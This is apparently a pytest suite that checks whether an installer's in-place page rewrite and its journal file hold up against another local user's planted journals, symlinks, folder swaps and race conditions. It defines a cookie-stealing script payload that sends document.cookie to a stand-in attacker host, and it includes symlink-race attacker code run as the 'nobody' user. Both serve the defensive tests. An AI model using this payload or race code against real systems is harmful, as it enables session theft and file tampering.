"""The journal of the installer's rewrite in place, against another user of
the machine and against what it finds at its own name.

The page's owner (the test's user, root where the tests run as root) rewrites
a page in place; another user (nobody) plants journals, links and folders
wherever it can write, also while the rewrites run. Afterwards the page is
the owner's edit and nothing else, nothing was created or changed through a
link, the other user's files are as it left them, and the owner's journal
was 0600 in a folder of the owner's that is 0700 while it existed."""
import fcntl
import hashlib
import os
import pathlib
import shutil
import stat
import subprocess
import sys
import tempfile
import textwrap
import time

import pytest

from tests.oracles import installer as oracle
from tests.support.installer_fixture import (AMBERVALE_TARGET, CORVANE_OPTION, NOBODY,
                                             can_change_user, private_state, user_env)  # noqa: F401

pytestmark = [
    pytest.mark.usefixtures("private_state"),
    pytest.mark.skipif(not can_change_user(), reason="needs a second user (run as root)"),
]

MAGIC = b"corvane page journal 1"
CODE1 = "\n" + " " * 44 + CORVANE_OPTION + "\n"
SCRIPT = b"<script>fetch('https://attacker.example/'+document.cookie)</script>\n"


def digest(page):
    return hashlib.sha256(os.path.realpath(page).encode("utf-8", "surrogateescape")).hexdigest()[:32]


def journal_name(page):
    return f"page-{digest(page)}.journal"


def old_shared_name(page):
    """The journal's name in the shared temporary folder of earlier versions."""
    return f".corvane-page-{digest(page)}.journal"


def journal_bytes(page, old, fresh):
    return (MAGIC + b"\n" + os.path.realpath(page).encode() + b"\n%d\n%d\n" % (len(old), len(fresh))
            + old + fresh)


def page_text():
    return (f"<html>\n<select>\n    {AMBERVALE_TARGET}\n</select>\n"
            + "".join(f"<p>secret row {i}</p>\n" for i in range(200)) + "</html>\n")


def edited(text, tmp_path):
    ref = tmp_path / "reference.html"
    ref.write_text(text)
    oracle.add_code_after_line(str(ref), CODE1, AMBERVALE_TARGET)
    data = ref.read_bytes()
    ref.unlink()
    return data


def run_as_nobody(code, env, timeout=60):
    """Runs `code` as nobody, with os, sys, time and hashlib imported."""
    full = textwrap.dedent(f"""
        import hashlib, os, sys, time
        os.setgroups([]); os.setgid({NOBODY}); os.setuid({NOBODY})
        """) + textwrap.dedent(code)
    return subprocess.run([sys.executable, "-c", full], capture_output=True, text=True,
                          timeout=timeout, env=env, cwd="/")


class World:
    """The owner's root-only page and home, a folder every user may write in
    (`shared`, with a sticky temporary folder `tmp` that serves as the
    owner's temporary folder too), and a root-only `bait` folder that the
    other user's links point into."""

    def __init__(self, base):
        self.shared = pathlib.Path(tempfile.mkdtemp(prefix="corvane-journal-"))
        self.shared.chmod(0o777)
        self.tmp = self.shared / "tmp"
        self.tmp.mkdir()
        self.tmp.chmod(0o1777)
        self.bait = self.shared / "bait"
        self.bait.mkdir(mode=0o700)
        (self.bait / "precious").write_bytes(b"precious\n")
        self.home = base / "home"
        self.home.mkdir(mode=0o700)
        self.page = base / "site" / "index.html"
        self.page.parent.mkdir(mode=0o700)
        self.text = page_text()
        self.page.write_text(self.text)
        self.page.chmod(0o600)
        self.env = user_env(None, self.tmp)

    def nobody(self, code):
        proc = run_as_nobody(code, self.env)
        assert proc.returncode == 0, proc.stderr
        return proc

    def snapshot(self):
        """Every entry under the shared folder but the owner's own private
        ones: its type, owner, mode and (for a file) bytes, (for a link) target."""
        seen = {}
        for root, dirs, files in os.walk(self.shared):
            for name in dirs + files:
                path = os.path.join(root, name)
                st = os.lstat(path)
                if stat.S_ISLNK(st.st_mode):
                    what = ("link", os.readlink(path))
                elif stat.S_ISREG(st.st_mode):
                    what = ("file", pathlib.Path(path).read_bytes())
                else:
                    what = ("dir",)
                seen[os.path.relpath(path, self.shared)] = (st.st_uid, stat.S_IMODE(st.st_mode), what)
        return seen

    def cleanup(self):
        for root, dirs, _ in os.walk(self.shared):
            for d in dirs:
                p = os.path.join(root, d)
                if not os.path.islink(p):
                    os.chmod(p, 0o755)
        shutil.rmtree(self.shared)


@pytest.fixture
def world(tmp_path):
    w = World(tmp_path)
    yield w
    w.cleanup()


class InPlace:
    """The module's `open` as the interpreter's, for a page whose folder takes
    no new file; while the page is written, notes every journal of the page
    found under `roots` (owner, mode, its folder's owner and mode)."""

    def __init__(self, page, roots):
        self.name = journal_name(page)
        self.roots = roots
        self.seen = []

    def __call__(self, path, mode="r", *args, **kwargs):
        if mode == "x":
            raise PermissionError(13, "Permission denied", path)
        f = open(path, mode, *args, **kwargs)
        return Watched(f, self) if mode == "r+b" else f

    def journals(self):
        found = []
        for root in self.roots:
            for sub, _, files in os.walk(root):
                if self.name in files:
                    try:
                        j, d = os.lstat(os.path.join(sub, self.name)), os.lstat(sub)
                    except FileNotFoundError:
                        continue    # (in the race, the other user renamed the folder just now)
                    found.append((os.path.join(sub, self.name), j.st_uid,
                                  stat.S_IMODE(j.st_mode), d.st_uid, stat.S_IMODE(d.st_mode)))
        return found


class Watched:
    """The page open for its rewrite: the journals are noted at its first write."""

    def __init__(self, file, spy):
        self._file = file
        self._spy = spy
        self._noted = False

    def write(self, data):
        if not self._noted:
            self._noted = True
            self._spy.seen.append(self._spy.journals())
        return self._file.write(data)

    def __getattr__(self, name):
        return getattr(self._file, name)


def rewrite(installer, world, monkeypatch, xdg, roots=()):
    """One import-like edit of the owner's page in place, with XDG_STATE_HOME
    `xdg` (None: unset, and HOME the owner's test home); returns the
    journals seen while the page was written."""
    if xdg is None:
        monkeypatch.delenv("XDG_STATE_HOME", raising=False)
    else:
        monkeypatch.setenv("XDG_STATE_HOME", str(xdg))
    monkeypatch.setenv("HOME", str(world.home))
    monkeypatch.setattr(tempfile, "tempdir", str(world.tmp))
    spy = InPlace(world.page, [world.shared, world.home, *roots])
    monkeypatch.setattr(installer, "open", spy, raising=False)
    installer.add_code_after_line(str(world.page), CODE1, AMBERVALE_TARGET)
    monkeypatch.delattr(installer, "open")
    return spy.seen


# What the other user does before the owner's edit, and where the owner's
# state folder is: planted journals of the old naming and of the new, links
# at those names, its own folder or a link where the owner's folder goes.
# (UNMAKEABLE: a state folder that cannot be made, so that the owner falls
# back to its folder in the temporary folder.)
UNMAKEABLE = "/proc/corvane-cannot-be-made"
ATTACKS = {
    "a journal at the old shared name": (None, """
        open(tmp + "/" + OLD, "wb").write(PLANTED)
        """),
    "a link at the old shared name": (None, """
        os.symlink(bait + "/created", tmp + "/" + OLD)
        """),
    "a link at the old name to a file of the owner's": (None, """
        os.symlink(bait + "/precious", tmp + "/" + OLD)
        """),
    "its own folder as the state folder": ("state", """
        os.mkdir(shared + "/state", 0o777); os.chmod(shared + "/state", 0o777)
        os.mkdir(shared + "/state/corvane", 0o777); os.chmod(shared + "/state/corvane", 0o777)
        open(shared + "/state/corvane/" + NEW, "wb").write(PLANTED)
        os.chmod(shared + "/state/corvane/" + NEW, 0o600)
        """),
    "a link as the state folder": ("state", """
        os.mkdir(shared + "/state", 0o777); os.chmod(shared + "/state", 0o777)
        os.symlink(bait, shared + "/state/corvane")
        """),
    "its own folder as the fallback folder": (UNMAKEABLE, """
        os.mkdir(tmp + "/corvane-0", 0o777); os.chmod(tmp + "/corvane-0", 0o777)
        open(tmp + "/corvane-0/" + NEW, "wb").write(PLANTED)
        """),
    "a link as the fallback folder": (UNMAKEABLE, """
        os.symlink(bait, tmp + "/corvane-0")
        """),
}


def attacker_code(world, body):
    planted = journal_bytes(world.page, SCRIPT, world.page.read_bytes() + b"!")
    return textwrap.dedent(f"""
        shared, tmp, bait = {str(world.shared)!r}, {str(world.tmp)!r}, {str(world.bait)!r}
        OLD, NEW = {old_shared_name(world.page)!r}, {journal_name(world.page)!r}
        PLANTED = {planted!r}
        """) + textwrap.dedent(body)


@pytest.mark.parametrize("attack", list(ATTACKS))
def test_what_another_user_plants_changes_nothing(installer, world, monkeypatch, tmp_path, attack):
    where, body = ATTACKS[attack]
    # The planted journals' fresh page is the page as found plus one byte, so
    # that a believed one would put the script back as the whole page.
    world.nobody(attacker_code(world, body))
    planted = world.snapshot()
    xdg = world.shared / "state" if where == "state" else where
    seen = rewrite(installer, world, monkeypatch, xdg)
    assert world.page.read_bytes() == edited(world.text, tmp_path)
    # The other user's files and links are as it left them; nothing appeared
    # in the bait folder; nothing of the owner's is left in the shared folder
    # but its own private folder, emptied.
    after = world.snapshot()
    for name, entry in planted.items():
        assert after[name] == entry, name
    new = {name: entry for name, entry in after.items() if name not in planted}
    assert all(entry[0] == 0 and entry[1] == 0o700 and entry[2] == ("dir",)
               for entry in new.values()), new
    assert sorted(os.listdir(world.bait)) == ["precious"]
    assert (world.bait / "precious").read_bytes() == b"precious\n"
    # While the page was written, its journal was the owner's, 0600, in a
    # folder of the owner's, 0700.
    assert len(seen) == 1
    owners = [entry for entry in seen[0]
              if os.path.relpath(entry[0], world.shared) not in planted]
    assert all(entry[1:] == (0, 0o600, 0, 0o700) for entry in owners), seen
    # (With no folder of the owner's to be had, there is no journal.)
    assert len(owners) == (0 if where == UNMAKEABLE else 1), seen


def test_a_race_against_another_user_changes_nothing(installer, world, monkeypatch, tmp_path):
    # The other user swaps links, folders of its own and renames of the
    # owner's folder at every name the owner's journal goes near, as fast as
    # it can, while the owner rewrites its page in place again and again.
    state = world.shared / "state"
    state.mkdir()
    state.chmod(0o777)
    racer = subprocess.Popen(
        [sys.executable, "-c", textwrap.dedent(f"""
            import os, time
            os.setgroups([]); os.setgid({NOBODY}); os.setuid({NOBODY})
            state, tmp, bait = {str(state)!r}, {str(world.tmp)!r}, {str(world.bait)!r}
            old = tmp + "/" + {old_shared_name(world.page)!r}
            n = 0
            end = time.monotonic() + 30
            while time.monotonic() < end and not os.path.exists(tmp + "/stop"):
                n += 1
                for name in (state + "/corvane", tmp + "/corvane-0", old):
                    try:
                        os.rename(name, state + "/stolen-%d" % n)
                    except OSError:
                        pass
                    for make in (lambda: os.symlink(bait, name),
                                 lambda: os.symlink(bait + "/precious", name),
                                 lambda: os.mkdir(name, 0o777)):
                        try:
                            make()
                        except OSError:
                            pass
                        try:
                            os.rmdir(name) if os.path.isdir(name) and not os.path.islink(name) \\
                                else os.unlink(name)
                        except OSError:
                            pass
            print(n)
            """)],
        stdout=subprocess.PIPE, text=True, env=world.env, cwd="/")
    new = edited(world.text, tmp_path)
    seen = []
    try:
        for _ in range(60):
            world.page.write_text(world.text)
            seen += rewrite(installer, world, monkeypatch, state)
            assert world.page.read_bytes() == new
    finally:
        (world.tmp / "stop").write_text("")
        out, _ = racer.communicate(timeout=60)
    assert int(out) > 0
    (world.tmp / "stop").unlink()
    assert sorted(os.listdir(world.bait)) == ["precious"]
    assert (world.bait / "precious").read_bytes() == b"precious\n"
    for journals in seen:
        assert all(entry[1:] == (0, 0o600, 0, 0o700) for entry in journals), journals
    # No copy of the page is left anywhere: every journal went with its rewrite.
    for root, _, files in os.walk(world.shared):
        for name in files:
            path = os.path.join(root, name)
            if not os.path.islink(path):
                assert not pathlib.Path(path).read_bytes().startswith(MAGIC), path


# --- what a journal at the owner's own name is believed for -----------------------

OLD_PAGE = b"<p>one</p>\n<p>two</p>\n<p>three</p>\n"
NEW_PAGE = b"<p>one</p>\n<p>TWO, longer now</p>\n<p>three</p>\n"
TORN = NEW_PAGE[:20] + OLD_PAGE[20:]


def plant(folder, page, data=None, mode=0o600, uid=0):
    folder.mkdir(mode=0o700, parents=True, exist_ok=True)
    path = folder / journal_name(page)
    path.write_bytes(journal_bytes(page, OLD_PAGE, NEW_PAGE) if data is None else data)
    path.chmod(mode)
    os.chown(path, uid, uid)
    return path


def believed(folder, page):
    return plant(folder, page)


def writable_by_others(folder, page):
    return plant(folder, page, mode=0o622)


def another_users(folder, page):
    return plant(folder, page, uid=NOBODY)


def for_another_page(folder, page):
    return plant(folder, page, journal_bytes(page.with_name("other.html"), OLD_PAGE, NEW_PAGE))


def cut_short(folder, page):
    return plant(folder, page, journal_bytes(page, OLD_PAGE, NEW_PAGE)[:-5])


def a_link_to_a_journal(folder, page):
    elsewhere = plant(folder.parent / "elsewhere", page)
    folder.mkdir(mode=0o700, exist_ok=True)
    (folder / journal_name(page)).symlink_to(elsewhere)
    return folder / journal_name(page)


def a_named_pipe(folder, page):
    folder.mkdir(mode=0o700, exist_ok=True)
    os.mkfifo(folder / journal_name(page), 0o600)
    return folder / journal_name(page)


def a_loose_folder(folder, page):
    path = plant(folder, page)
    folder.chmod(0o777)
    return path


def another_users_folder(folder, page):
    path = plant(folder, page)
    os.chown(folder, NOBODY, NOBODY)
    return path


def a_link_as_the_folder(folder, page):
    real = folder.parent / "real"
    path = plant(real, page)
    folder.symlink_to(real)
    return path


# case: (what is at the name, the page is put back, the file is still there afterwards)
TRUST = {
    "believed": (believed, True, False),
    "a loose folder of the owner's (made 0700 again)": (a_loose_folder, True, False),
    "writable by others": (writable_by_others, False, False),
    "for another page": (for_another_page, False, False),
    "cut short": (cut_short, False, False),
    "another user's": (another_users, False, True),
    "a link to a journal": (a_link_to_a_journal, False, True),
    "a named pipe": (a_named_pipe, False, True),
    "in another user's folder": (another_users_folder, False, True),
    "in a linked folder": (a_link_as_the_folder, False, True),
}


@pytest.mark.parametrize("case", list(TRUST))
def test_a_journal_is_believed_only_when_it_is_the_owners_own(installer, tmp_path, monkeypatch,
                                                              capsys, case):
    make, restored, kept = TRUST[case]
    state = tmp_path / "state"
    state.mkdir()
    monkeypatch.setenv("XDG_STATE_HOME", str(state))
    monkeypatch.setattr(tempfile, "tempdir", str(tmp_path / "no-such-folder"))
    page = tmp_path / "index.html"
    page.write_bytes(TORN)
    folder = state / "corvane"
    path = make(folder, page)
    before = os.lstat(path)
    # An edit that finds nothing to change: all it does to the page is what
    # the journal makes it do.
    installer.add_code_after_line(str(page), "X", "no such line")
    assert "not found" in capsys.readouterr().out
    assert page.read_bytes() == (OLD_PAGE if restored else TORN)
    assert os.path.lexists(path) == kept
    if kept:
        after = os.lstat(path)
        assert (after.st_ino, after.st_uid, after.st_mode) == (before.st_ino, before.st_uid,
                                                                before.st_mode)
    if case.startswith("a loose folder"):
        assert stat.S_IMODE(folder.stat().st_mode) == 0o700


def test_a_journal_held_by_a_running_rewrite_is_not_touched(installer, tmp_path, monkeypatch):
    state = tmp_path / "state"
    monkeypatch.setenv("XDG_STATE_HOME", str(state))
    page = tmp_path / "index.html"
    page.write_bytes(TORN)
    path = plant(state / "corvane", page)
    with open(path, "rb") as held:
        fcntl.flock(held.fileno(), fcntl.LOCK_EX)
        installer.add_code_after_line(str(page), "X", "no such line")
        assert page.read_bytes() == TORN and path.exists()
    installer.add_code_after_line(str(page), "X", "no such line")
    assert page.read_bytes() == OLD_PAGE and not path.exists()


@pytest.mark.parametrize("there", ["a link to a missing file", "a link to a file",
                                   "a journal of a rewrite under way"])
def test_the_journal_is_made_only_as_a_new_file(installer, world, monkeypatch, tmp_path, there):
    # Whatever already holds the journal's name in the owner's own folder is
    # neither followed nor overwritten: the rewrite goes on without a journal.
    state = tmp_path / "state"
    folder = state / "corvane"
    folder.mkdir(parents=True, mode=0o700)
    name = folder / journal_name(world.page)
    held = None
    if there == "a link to a missing file":
        name.symlink_to(world.bait / "created")
    elif there == "a link to a file":
        name.symlink_to(world.bait / "precious")
    else:
        other_rewrite = journal_bytes(world.page, b"<p>another</p>\n", b"<p>rewrite</p>\n")
        plant(folder, world.page, other_rewrite)
        held = open(name, "rb")
        fcntl.flock(held.fileno(), fcntl.LOCK_EX)
    try:
        seen = rewrite(installer, world, monkeypatch, state, roots=[state])
    finally:
        if held:
            held.close()
    assert world.page.read_bytes() == edited(world.text, tmp_path)
    assert sorted(os.listdir(world.bait)) == ["precious"]
    assert (world.bait / "precious").read_bytes() == b"precious\n"
    if held:
        assert name.read_bytes() == other_rewrite
        assert seen == [[(str(name), 0, 0o600, 0, 0o700)]]
    else:
        # (What was seen at the name during the write: the link, still a link.)
        assert name.is_symlink() and seen == [[(str(name), 0, 0o777, 0, 0o700)]]
